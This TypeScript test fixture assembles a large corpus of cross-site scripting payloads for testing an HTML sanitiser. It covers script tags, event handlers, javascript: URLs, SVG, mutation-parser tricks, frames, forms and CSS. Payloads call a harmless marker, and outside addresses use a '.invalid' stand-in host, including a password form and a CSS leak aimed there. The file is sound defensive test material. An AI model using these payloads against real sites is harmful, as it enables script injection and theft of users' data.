/**
 * Hostile server text for the sanitiser's unit tests and the browser tests of every page that
 * shows server HTML or text. A payload that manages to run calls `__xss(name)`; one that names
 * an outside address names a host under `.invalid`, so a request for it is easy to spot and can
 * never reach anyone.
 *
 * Each payload closes what it opens, so many can be joined into one body and each still meets
 * the parser on its own; the few that cannot (`swallows`) are fed alone.
 */
export interface XssPayload {
  /** Short, unique, safe to put in a call: `__xss('name')`. */
  readonly name: string;
  readonly html: string;
  /** Swallows the markup after it (raw text to the end), so it is fed alone. */
  readonly swallows?: true;
}

/** The host every outside address in the corpus is under. */
export const XSS_HOST = 'xss.invalid';

const run = (name: string) => `__xss('${name}')`;
const out = (name: string) => `http://${XSS_HOST}/${name}`;

/** The marker's call for a payload's name, as the payloads write it. */
export const xssCall = run;

// A picture the sanitiser keeps (http), on an address that fails at once, so its error
// handlers would fire.
const failingPicture = 'http://127.0.0.1:9/missing.png';

const scripts: XssPayload[] = [
  { name: 'script-plain', html: `<script>${run('script-plain')}</script>` },
  { name: 'script-upper', html: `<SCRIPT>${run('script-upper')}</SCRIPT>` },
  { name: 'script-mixed', html: `<ScRiPt type="text/javascript">${run('script-mixed')}</sCrIpT>` },
  { name: 'script-module', html: `<script type="module">${run('script-module')}</script>` },
  { name: 'script-src', html: `<script src="${out('script-src.js')}"></script>` },
  { name: 'script-slash', html: `<script/x>${run('script-slash')}</script>` },
  { name: 'script-newline', html: `<script\n>${run('script-newline')}</script\n>` },
  { name: 'script-tab-attr', html: `<script\tdefer\tasync>${run('script-tab-attr')}</script>` },
  { name: 'script-split', html: `<scr<script>ipt>${run('script-split')}</scr</script>ipt>` },
  { name: 'script-double-open', html: `<<script>${run('script-double-open')}//<</script>` },
  { name: 'script-in-title', html: `<p title="x"><script>${run('script-in-title')}</script>">q</p>` },
  { name: 'script-for-event', html: `<script for="window" event="onload">${run('script-for-event')}</script>` },
  { name: 'script-nul', html: `<scr\u0000ipt>${run('script-nul')}</scr\u0000ipt>` },
  { name: 'script-escaped-text', html: `&lt;script&gt;${run('script-escaped-text')}&lt;/script&gt;` },
  { name: 'script-comment-hide', html: `<script><!--\n${run('script-comment-hide')}\n//--></script>` },
  { name: 'script-unclosed', html: `<script>${run('script-unclosed')}`, swallows: true },
];

/** [name, markup before the handler, the handler attribute, markup after]. */
const handlerCases: [string, string, string, string][] = [
  // mouse
  ['on-click', '<div', 'onclick', '>点这里</div>'],
  ['on-dblclick', '<p', 'ondblclick', '>双击</p>'],
  ['on-mouseover', '<b', 'onmouseover', '>悬停</b>'],
  ['on-mouseenter', '<span', 'onmouseenter', '>进入</span>'],
  ['on-mousedown', '<u', 'onmousedown', '>按下</u>'],
  ['on-contextmenu', '<i', 'oncontextmenu', '>菜单</i>'],
  ['on-auxclick', '<em', 'onauxclick', '>中键</em>'],
  ['on-wheel', '<strong', 'onwheel', '>滚轮</strong>'],
  // key
  ['on-keydown', '<input autofocus', 'onkeydown', '>'],
  ['on-keyup', '<div contenteditable="true"', 'onkeyup', '>键入</div>'],
  ['on-beforeinput', '<textarea autofocus', 'onbeforeinput', '></textarea>'],
  // focus
  ['on-focus', '<input autofocus', 'onfocus', '>'],
  ['on-focusin', '<div tabindex="0" autofocus', 'onfocusin', '>焦点</div>'],
  ['on-blur', '<button autofocus', 'onblur', '>按钮</button>'],
  ['on-select-focus', '<select autofocus', 'onfocus', '><option>一</option></select>'],
  // load and error
  ['on-error-img', '<img src="x"', 'onerror', '>'],
  ['on-error-web-img', `<img src="${failingPicture}"`, 'onerror', ' alt="图">'],
  ['on-load-body', '<body', 'onload', '>'],
  ['on-load-svg', '<svg', 'onload', '></svg>'],
  ['on-load-iframe', '<iframe', 'onload', '></iframe>'],
  ['on-error-input-image', '<input type="image" src="x"', 'onerror', '>'],
  ['on-error-audio', '<audio src="x"', 'onerror', '></audio>'],
  ['on-error-source', '<video><source src="x"', 'onerror', '></video>'],
  ['on-load-style', '<style', 'onload', '></style>'],
  ['on-error-link', `<link rel="stylesheet" href="${out('on-error-link.css')}"`, 'onerror', '>'],
  // animation and transition
  ['on-animationstart', '<style>@keyframes xssk{from{opacity:1}to{opacity:.9}}</style><div style="animation:xssk 1ms"', 'onanimationstart', '>动</div>'],
  ['on-animationend', '<div style="animation:xssk 1ms"', 'onanimationend', '>动</div>'],
  ['on-webkitanimationstart', '<div style="animation:xssk 1ms"', 'onwebkitanimationstart', '>动</div>'],
  ['on-transitionend', '<div style="transition:color 1ms" tabindex="0"', 'ontransitionend', '>变</div>'],
  // pointer and touch
  ['on-pointerdown', '<div', 'onpointerdown', '>指针</div>'],
  ['on-pointerover', '<span', 'onpointerover', '>指针</span>'],
  ['on-gotpointercapture', '<p', 'ongotpointercapture', '>捕获</p>'],
  ['on-touchstart', '<div', 'ontouchstart', '>触摸</div>'],
  // media
  ['on-loadstart-video', '<video src="x"', 'onloadstart', '></video>'],
  ['on-play-audio', '<audio autoplay src="x"', 'onplay', '></audio>'],
  ['on-volumechange', '<video controls src="x"', 'onvolumechange', '></video>'],
  // form
  ['on-submit', '<form', 'onsubmit', '><button>提交</button></form>'],
  ['on-input', '<input autofocus', 'oninput', '>'],
  ['on-change', '<select', 'onchange', '><option>一</option><option>二</option></select>'],
  ['on-invalid', '<form><input required autofocus', 'oninvalid', '></form>'],
  ['on-reset', '<form', 'onreset', '><button type="reset">重置</button></form>'],
  ['on-formdata', '<form', 'onformdata', '></form>'],
  // drag
  ['on-dragstart', '<div draggable="true"', 'ondragstart', '>拖</div>'],
  ['on-drop', '<div', 'ondrop', '>放</div>'],
  // clipboard
  ['on-copy', '<p', 'oncopy', '>复制</p>'],
  ['on-paste', '<div contenteditable="true"', 'onpaste', '>粘贴</div>'],
  ['on-cut', '<p', 'oncut', '>剪切</p>'],
  // toggle and others
  ['on-toggle', '<details open', 'ontoggle', '><summary>展开</summary></details>'],
  ['on-beforetoggle', '<div popover', 'onbeforetoggle', '>弹出</div>'],
  ['on-close-dialog', '<dialog open', 'onclose', '>对话</dialog>'],
  ['on-scroll', '<div style="overflow:auto;height:10px" autofocus tabindex="0"', 'onscroll', '><p style="height:100px">长</p></div>'],
  ['on-marquee-start', '<marquee', 'onstart', '>跑马</marquee>'],
  ['on-custom-element', '<xss-card', 'onclick', '>自定义</xss-card>'],
  ['on-hashchange', '<body', 'onhashchange', '>'],
  ['on-pageshow', '<body', 'onpageshow', '>'],
];

const handlers: XssPayload[] = handlerCases.map(([name, before, attr, after]) => ({
  name,
  html: `${before} ${attr}="${run(name)}"${after}`,
}));

const handlerSpellings: XssPayload[] = [
  { name: 'on-upper', html: `<img src="x" ONERROR="${run('on-upper')}">` },
  { name: 'on-unquoted', html: `<img src=x onerror=${run('on-unquoted')}>` },
  { name: 'on-slash', html: `<img/src="x"/onerror="${run('on-slash')}">` },
  { name: 'on-spaces', html: `<img src="x" onerror  =  "${run('on-spaces')}">` },
  { name: 'on-newline', html: `<img\nsrc="x"\nonerror="${run('on-newline')}">` },
  { name: 'on-entities', html: `<img src="x" onerror="&#95;&#95;xss&#40;'on-entities'&#41;">` },
  { name: 'on-backtick', html: `<img src="x" onerror=\`${run('on-backtick')}\`>` },
  { name: 'on-duplicate', html: `<img src="x" onerror="" onerror="${run('on-duplicate')}">` },
  { name: 'on-quote-break', html: `<img alt="x" title="a" onerror="${run('on-quote-break')}" src="x">` },
];

const urls: XssPayload[] = [
  { name: 'url-a-js', html: `<a href="javascript:${run('url-a-js')}">链接</a>` },
  { name: 'url-a-js-case', html: `<a href="JaVaScRiPt:${run('url-a-js-case')}">链接</a>` },
  { name: 'url-a-js-tab', html: `<a href="jav\tascript:${run('url-a-js-tab')}">链接</a>` },
  { name: 'url-a-js-entity', html: `<a href="&#106;&#97;vascript:${run('url-a-js-entity')}">链接</a>` },
  { name: 'url-a-js-hex', html: `<a href="&#x6A;avascript&#x3A;${run('url-a-js-hex')}">链接</a>` },
  { name: 'url-a-js-colon', html: `<a href="javascript&colon;${run('url-a-js-colon')}">链接</a>` },
  { name: 'url-a-js-space', html: `<a href=" \u000E javascript:${run('url-a-js-space')}">链接</a>` },
  { name: 'url-a-vbscript', html: `<a href="vbscript:msgbox(1)">链接</a>` },
  { name: 'url-a-data', html: `<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygndXJsLWEtZGF0YScpPC9zY3JpcHQ+">链接</a>` },
  { name: 'url-a-outside', html: `<a href="${out('url-a-outside')}" target="_blank">链接</a>` },
  { name: 'url-a-ping', html: `<a href="#" ping="${out('url-a-ping')}">链接</a>` },
  { name: 'url-area', html: `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${run('url-area')}"></map>` },
  { name: 'url-img-js', html: `<img src="javascript:${run('url-img-js')}">` },
  { name: 'url-img-data-svg', html: `<img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='${run('url-img-data-svg')}'/&gt;">` },
  { name: 'url-img-srcset', html: `<img src="${failingPicture}" srcset="${out('url-img-srcset.png')} 1x">` },
  { name: 'url-picture-source', html: `<picture><source srcset="${out('url-picture-source.png')}"><img src="${failingPicture}"></picture>` },
  { name: 'url-img-lowsrc', html: `<img lowsrc="javascript:${run('url-img-lowsrc')}" dynsrc="${out('url-img-dynsrc')}">` },
  { name: 'url-video-poster', html: `<video poster="${out('url-video-poster.png')}"></video>` },
  { name: 'url-video-poster-js', html: `<video poster="javascript:${run('url-video-poster-js')}"></video>` },
  { name: 'url-track', html: `<video><track kind="captions" src="${out('url-track.vtt')}" default></video>` },
  { name: 'url-input-image', html: `<input type="image" src="${out('url-input-image.png')}">` },
  { name: 'url-body-background', html: `<table background="${out('url-body-background.png')}"><tr><td>格</td></tr></table>` },
  { name: 'url-link-prefetch', html: `<link rel="prefetch" href="${out('url-link-prefetch')}">` },
  { name: 'url-link-preload', html: `<link rel="preload" as="image" href="${out('url-link-preload.png')}">` },
  { name: 'url-math-href', html: `<math href="javascript:${run('url-math-href')}"><mi>x</mi></math>` },
];

const svg: XssPayload[] = [
  { name: 'svg-script', html: `<svg><script>${run('svg-script')}</script></svg>` },
  { name: 'svg-script-href', html: `<svg><script href="data:text/javascript,${run('svg-script-href')}"></script></svg>` },
  { name: 'svg-script-xlink', html: `<svg xmlns:xlink="http://www.w3.org/1999/xlink"><script xlink:href="${out('svg-script-xlink.js')}"></script></svg>` },
  { name: 'svg-animate-onbegin', html: `<svg><animate attributeName="x" dur="1ms" onbegin="${run('svg-animate-onbegin')}"/></svg>` },
  { name: 'svg-set-href', html: `<svg><a><set attributeName="href" to="javascript:${run('svg-set-href')}"/><text y="20">点</text></a></svg>` },
  { name: 'svg-animate-href', html: `<svg><a><animate attributeName="href" values="javascript:${run('svg-animate-href')}"/><text y="20">点</text></a></svg>` },
  { name: 'svg-a-xlink', html: `<svg xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="javascript:${run('svg-a-xlink')}"><text y="20">点</text></a></svg>` },
  { name: 'svg-foreign-object', html: `<svg><foreignObject><img src="x" onerror="${run('svg-foreign-object')}"></foreignObject></svg>` },
  { name: 'svg-use-data', html: `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='x' onerror='${run('svg-use-data')}'/&gt;&lt;/svg&gt;#x"/></svg>` },
  { name: 'svg-use-outside', html: `<svg xmlns:xlink="http://www.w3.org/1999/xlink"><use xlink:href="${out('svg-use-outside.svg')}#a"/></svg>` },
  { name: 'svg-image', html: `<svg><image href="${out('svg-image.png')}" onerror="${run('svg-image')}"/></svg>` },
  { name: 'svg-style-import', html: `<svg><style>@import url(${out('svg-style-import.css')});</style></svg>` },
  { name: 'svg-discard', html: `<svg><discard onbegin="${run('svg-discard')}"/></svg>` },
  { name: 'svg-handler-feimage', html: `<svg><filter><feImage href="${out('svg-feimage.png')}"/></filter></svg>` },
  { name: 'svg-iframe-inside', html: `<svg><foreignObject><iframe srcdoc="&lt;script&gt;parent.${run('svg-iframe-inside')}&lt;/script&gt;"></iframe></foreignObject></svg>` },
  { name: 'math-maction', html: `<math><maction actiontype="statusline" xlink:href="javascript:${run('math-maction')}"><mtext>点</mtext></maction></math>` },
  { name: 'math-mglyph-style', html: `<math><mtext><table><mglyph><style><img src="x" onerror="${run('math-mglyph-style')}"></style></mglyph></table></mtext></math>` },
  { name: 'math-annotation', html: `<math><annotation-xml encoding="text/html"><img src="x" onerror="${run('math-annotation')}"></annotation-xml></math>` },
];

const mutations: XssPayload[] = [
  { name: 'mx-noscript', html: `<noscript><p title="</noscript><img src=x onerror=${run('mx-noscript')}>"></p></noscript>` },
  { name: 'mx-textarea', html: `<textarea><p title="</textarea><img src=x onerror=${run('mx-textarea')}>"></p></textarea>` },
  { name: 'mx-title', html: `<title><p title="</title><img src=x onerror=${run('mx-title')}>"></p></title>` },
  { name: 'mx-style', html: `<style><p title="</style><img src=x onerror=${run('mx-style')}>"></p></style>` },
  { name: 'mx-xmp', html: `<xmp><p title="</xmp><img src=x onerror=${run('mx-xmp')}>"></p></xmp>` },
  { name: 'mx-iframe-text', html: `<iframe><p title="</iframe><img src=x onerror=${run('mx-iframe-text')}>"></p></iframe>` },
  { name: 'mx-noembed', html: `<noembed><p title="</noembed><img src=x onerror=${run('mx-noembed')}>"></p></noembed>` },
  { name: 'mx-noframes', html: `<noframes><p title="</noframes><img src=x onerror=${run('mx-noframes')}>"></p></noframes>` },
  { name: 'mx-template', html: `<template><img src="x" onerror="${run('mx-template')}"></template>` },
  { name: 'mx-nested-template', html: `<template><template><div><img src="x" onerror="${run('mx-nested-template')}"></div></template></template>` },
  { name: 'mx-comment-short', html: `<!--><img src="x" onerror="${run('mx-comment-short')}">-->` },
  { name: 'mx-comment-bang', html: `<!-- --!><img src="x" onerror="${run('mx-comment-bang')}">-->` },
  { name: 'mx-comment-conditional', html: `<!--[if gte IE 4]><img src="x" onerror="${run('mx-comment-conditional')}"><![endif]-->` },
  { name: 'mx-comment-in-attr', html: `<p title="<!--"><img src="x" onerror="${run('mx-comment-in-attr')}"></p><!-- -->` },
  { name: 'mx-cdata', html: `<![CDATA[><img src="x" onerror="${run('mx-cdata')}">]]>` },
  { name: 'mx-svg-cdata', html: `<svg><![CDATA[><img src="x" onerror="${run('mx-svg-cdata')}">]]></svg>` },
  { name: 'mx-form-math', html: `<form><math><mtext></form><form><mglyph><style></math><img src="x" onerror="${run('mx-form-math')}">`, swallows: true },
  { name: 'mx-svg-p-style', html: `<svg></p><style><a title="</style><img src=x onerror=${run('mx-svg-p-style')}>"></a></style></svg>` },
  { name: 'mx-math-mi-style', html: `<math><mi><table><mi><style><img src="x" onerror="${run('mx-math-mi-style')}"></style></mi></table></mi></math>` },
  { name: 'mx-svg-desc', html: `<svg><desc><img src="x" onerror="${run('mx-svg-desc')}"></desc></svg>` },
  { name: 'mx-select-template', html: `<select><template><img src="x" onerror="${run('mx-select-template')}"></template></select>` },
  { name: 'mx-table-foster', html: `<table><img src="x" onerror="${run('mx-table-foster')}"><tr><td>格</td></tr></table>` },
  { name: 'mx-clobber-attributes', html: `<form><input name="attributes"><input name="removeAttribute"><img src="x" onerror="${run('mx-clobber-attributes')}"></form>` },
  { name: 'mx-clobber-globals', html: `<img name="getElementById" src="x"><img id="__agentsApp" src="x"><form id="location"></form>` },
  { name: 'mx-mustache', html: `<p>{{constructor.constructor('${run('mx-mustache')}')()}}</p>` },
  { name: 'mx-plaintext', html: `<plaintext><img src="x" onerror="${run('mx-plaintext')}">`, swallows: true },
  { name: 'mx-open-comment', html: `<!--<img src="x" onerror="${run('mx-open-comment')}">`, swallows: true },
];

const frames: XssPayload[] = [
  { name: 'frame-srcdoc', html: `<iframe srcdoc="&lt;script&gt;parent.${run('frame-srcdoc')}&lt;/script&gt;"></iframe>` },
  { name: 'frame-srcdoc-img', html: `<iframe srcdoc="&lt;img src=x onerror=parent.${run('frame-srcdoc-img')}&gt;"></iframe>` },
  { name: 'frame-src-js', html: `<iframe src="javascript:parent.${run('frame-src-js')}"></iframe>` },
  { name: 'frame-src-data', html: `<iframe src="data:text/html,&lt;script&gt;parent.${run('frame-src-data')}&lt;/script&gt;"></iframe>` },
  { name: 'frame-src-outside', html: `<iframe src="${out('frame-src-outside')}"></iframe>` },
  { name: 'frame-frameset', html: `<frameset onload="${run('frame-frameset')}"><frame src="${out('frame-frameset')}"></frameset>` },
  { name: 'base-outside', html: `<base href="${out('base/')}">` },
  { name: 'base-js', html: `<base href="javascript:${run('base-js')}//">` },
  { name: 'meta-refresh-js', html: `<meta http-equiv="refresh" content="0;url=javascript:${run('meta-refresh-js')}">` },
  { name: 'meta-refresh-outside', html: `<meta http-equiv="refresh" content="0; url=${out('meta-refresh-outside')}">` },
  { name: 'meta-refresh-data', html: `<meta http-equiv="refresh" content="0;url=data:text/html,&lt;script&gt;${run('meta-refresh-data')}&lt;/script&gt;">` },
  { name: 'meta-csp', html: `<meta http-equiv="Content-Security-Policy" content="script-src 'none'">` },
];

const forms: XssPayload[] = [
  { name: 'form-action-outside', html: `<form action="${out('form-action-outside')}" method="post"><input name="password" type="password" value="x"><button>登录</button></form>` },
  { name: 'form-action-js', html: `<form action="javascript:${run('form-action-js')}"><input type="submit" value="提交"></form>` },
  { name: 'form-formaction', html: `<form><button formaction="javascript:${run('form-formaction')}">提交</button></form>` },
  { name: 'form-formaction-outside', html: `<form id="xf"></form><button form="xf" formaction="${out('form-formaction-outside')}">提交</button>` },
  { name: 'form-input-formaction', html: `<form><input type="submit" formaction="javascript:${run('form-input-formaction')}" value="提交"></form>` },
  { name: 'form-isindex', html: `<isindex type="image" src="x" onerror="${run('form-isindex')}" action="javascript:${run('form-isindex')}">` },
  { name: 'form-keygen', html: `<keygen autofocus onfocus="${run('form-keygen')}">` },
];

const styles: XssPayload[] = [
  { name: 'css-attr-url', html: `<div style="background:url(${out('css-attr-url.png')})">背景</div>` },
  { name: 'css-attr-url-js', html: `<div style="background-image:url('javascript:${run('css-attr-url-js')}')">背景</div>` },
  { name: 'css-attr-expression', html: `<div style="width:expression(${run('css-attr-expression')})">宽</div>` },
  { name: 'css-attr-behavior', html: `<div style="behavior:url(${out('css-attr-behavior.htc')})">行为</div>` },
  { name: 'css-attr-escaped', html: `<div style="background:\\75\\72\\6c(${out('css-attr-escaped.png')})">转义</div>` },
  { name: 'css-attr-list', html: `<ul style="list-style:url(${out('css-attr-list.png')})"><li>项</li></ul>` },
  { name: 'css-attr-overlay', html: `<div style="position:fixed;inset:0;z-index:99999;background:#fff">覆盖</div>` },
  { name: 'css-tag-import', html: `<style>@import '${out('css-tag-import.css')}';</style>` },
  { name: 'css-tag-url', html: `<style>body{background:url("${out('css-tag-url.png')}")}</style>` },
  { name: 'css-tag-font', html: `<style>@font-face{font-family:xssf;src:url(${out('css-tag-font.woff')})}p{font-family:xssf}</style>` },
  { name: 'css-tag-binding', html: `<style>*{-moz-binding:url(${out('css-tag-binding.xml')}#x)}</style>` },
  { name: 'css-tag-attr-leak', html: `<style>input[value^="a"]{background:url(${out('css-tag-attr-leak')})}</style>` },
  { name: 'css-link-sheet', html: `<link rel="stylesheet" href="${out('css-link-sheet.css')}">` },
];

const embeds: XssPayload[] = [
  { name: 'object-js', html: `<object data="javascript:${run('object-js')}"></object>` },
  { name: 'object-outside', html: `<object data="${out('object-outside.swf')}" type="application/x-shockwave-flash"></object>` },
  { name: 'object-data-html', html: `<object type="text/html" data="data:text/html,&lt;script&gt;parent.${run('object-data-html')}&lt;/script&gt;"></object>` },
  { name: 'object-param', html: `<object><param name="src" value="javascript:${run('object-param')}"></object>` },
  { name: 'embed-js', html: `<embed src="javascript:${run('embed-js')}">` },
  { name: 'embed-outside', html: `<embed src="${out('embed-outside.swf')}">` },
  { name: 'embed-svg-data', html: `<embed type="image/svg+xml" src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='parent.${run('embed-svg-data')}'/&gt;">` },
  { name: 'applet', html: `<applet code="x" codebase="${out('applet/')}"></applet>` },
];

/** Every payload, each name once. */
export const XSS_CORPUS: readonly XssPayload[] = [
  ...scripts,
  ...handlers,
  ...handlerSpellings,
  ...urls,
  ...svg,
  ...mutations,
  ...frames,
  ...forms,
  ...styles,
  ...embeds,
];

/** The payloads that can share one body, joined in order. */
export function joinedCorpus(): string {
  return XSS_CORPUS.filter((p) => !p.swallows)
    .map((p) => p.html)
    .join('\n');
}
